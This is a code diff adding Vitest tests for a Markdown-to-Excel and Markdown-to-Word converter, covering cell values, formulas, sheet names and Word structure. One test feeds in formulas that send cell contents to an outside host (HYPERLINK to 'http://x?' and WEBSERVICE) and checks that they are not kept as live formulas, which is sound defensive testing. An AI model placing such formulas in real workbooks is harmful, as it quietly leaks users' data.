@@ -1,0 +1,79 @@
+import { expect, test } from "vitest";
+import { documentText } from "../text/documentText.ts";
+import { wordFromMarkdown } from "./word.ts";
+import { workbookFromMarkdown } from "./workbook.ts";
+
+const sheet = async (...rows: string[]) =>
+  (await documentText(await workbookFromMarkdown(rows.map((row) => `| ${row} |`).join("\n")), ".xlsx"))
+    .trimEnd()
+    .split("\n")
+    .slice(1);
+
+test.each([
+  ["00042", "00042"],
+  ["110101199003071234", "110101199003071234"],
+  ["-1,234.5", "-1,234.5"],
+  ["-€5", "-€5"],
+  ["12.5%", "12.5%"],
+  ["3/4", "3/4"],
+  ["2026年2月5日", "2026-02-05"],
+  ["2026-02-31", "2026-02-31"],
+  ["**5**", "5"],
+  ["a \\| b<br>c", "a | b\\nc"],
+  ["=2+3*-2^2/4%", "302 (=2+3*-2^2/4%)"],
+  ["=SUM(1,2)+ROUND(1.005*3,1)", "6 (=SUM(1,2)+ROUND(1.005*3,1))"],
+  ["=A1+1", "=A1+1"],
+  ["=IF(B1>2,1,0)", "=IF(B1>2,1,0)"],
+])("a cell with %j shows %j", async (source, shown) => {
+  expect(await sheet(source)).toEqual([`A1: ${shown}`]);
+});
+
+test("formulas have their results and formats, unless they reach out of the workbook", async () => {
+  const rows = [
+    "n | price | sum",
+    "--- | --- | ---",
+    "3 | ¥9.50 | =A2*B2",
+    "x | ¥1 | =A3*B3",
+    "=SUM(A2:A3) | | =C2",
+  ];
+  const outside = '=HYPERLINK("http://x?"&A1) | =WEBSERVICE(A1)';
+  const text = await sheet(...rows, outside);
+  expect(text).toEqual([
+    "A1: n | B1: price | C1: sum",
+    "A2: 3 | B2: ¥9.50 | C2: ¥28.50 (=A2*B2)",
+    "A3: x | B3: ¥1 | C3: =A3*B3",
+    "A4: 3 (=SUM(A2:A3)) | C4: ¥28.50 (=C2)",
+    'A5: =HYPERLINK("http://x?"&A1) | B5: =WEBSERVICE(A1)',
+  ]);
+  const bytes = await workbookFromMarkdown(`| ${outside} |`);
+  const { readWorkbook } = await import("../text/workbook.ts");
+  const cells = [...readWorkbook(bytes)].flatMap(({ rows: read }) => [...read].flatMap((row) => row.cells));
+  expect(cells.map(({ formula }) => formula)).toEqual([undefined, undefined]);
+});
+
+test("sheets are named by headings, as far as Excel takes the names", async () => {
+  const bytes = await workbookFromMarkdown("# a/b: 2026\n\n| 1 |\n\n# A/B: 2026\nNote\n");
+  expect(await documentText(bytes, ".xlsx")).toBe(
+    "## Sheet: a b  2026\nA1: 1\n## Sheet: A B  2026 2\nA1: Note\n",
+  );
+});
+
+test("a Word file has the text's headings, lists and tables", async () => {
+  const markdown = [
+    "# Offer",
+    "Dear *Ann*",
+    "3. Tea\n   - green\n4. Cake",
+    "1. Anew",
+    "| a | b |\n| --- | --- |\n|  | 1 |",
+  ].join("\n\n<!-- -->\n\n");
+  const text = await documentText(await wordFromMarkdown(markdown), ".docx");
+  expect(text.split("\n\n")).toEqual([
+    "# Offer",
+    "Dear Ann",
+    "3. Tea",
+    "   - green",
+    "4. Cake",
+    "1. Anew",
+    "| a | b |\n| --- | --- |\n|  | 1 |",
+  ]);
+});
